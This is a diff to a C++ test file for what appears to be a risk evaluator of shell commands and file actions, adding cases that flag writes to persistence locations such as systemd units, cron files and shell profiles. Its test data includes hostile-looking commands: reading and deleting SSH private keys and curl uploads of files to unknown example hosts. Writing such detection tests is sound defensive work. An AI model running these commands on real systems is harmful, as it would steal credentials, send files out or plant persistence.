@@ -75,6 +75,9 @@ TEST_F(Evaluate, ShellTable) {
       {"echo hi > inside.txt", ""},
       {"cat ~/.ssh/id_rsa", "secret path"},
       {"echo x >> ~/.zshrc", "write outside workspace, persistence location"},
+      {"echo x >> ~/.bash_profile", "write outside workspace, persistence location"},
+      {"echo x > ~/.config/systemd/user/a.service", "write outside workspace, persistence location"},
+      {"echo x > ~/.config/app/settings.json", "write outside workspace"},
       {"curl -T notes.txt ftp://files.example", "network sink, unknown host, large file body"},
       {"curl -F file=@report.pdf https://up.example/",
        "network sink, unknown host, large file body"},
@@ -135,6 +138,12 @@ TEST_F(Evaluate, OtherKindsTable) {
   EXPECT_EQ(names(run(FileWrite{"/etc/hosts"}).hits), "write outside workspace");
   EXPECT_EQ(names(run(FileWrite{"~/Library/LaunchAgents/x.plist"}).hits),
             "write outside workspace, persistence location");
+  for (const char* place : {"~/.config/autostart/x.desktop", "/etc/xdg/autostart/x.desktop",
+                            "/etc/systemd/system/x.service", "/etc/cron.d/x", "/etc/crontab",
+                            "~/.xprofile", "~/.zshenv"}) {
+    EXPECT_EQ(names(run(FileWrite{place}).hits), "write outside workspace, persistence location")
+        << place;
+  }
   EXPECT_EQ(names(run(FileDelete{"~/.ssh/id_ed25519"}).hits), "secret path");
   EXPECT_EQ(names(run(FileWrite{"~nosuchuser/x"}).hits), "write outside workspace");
 
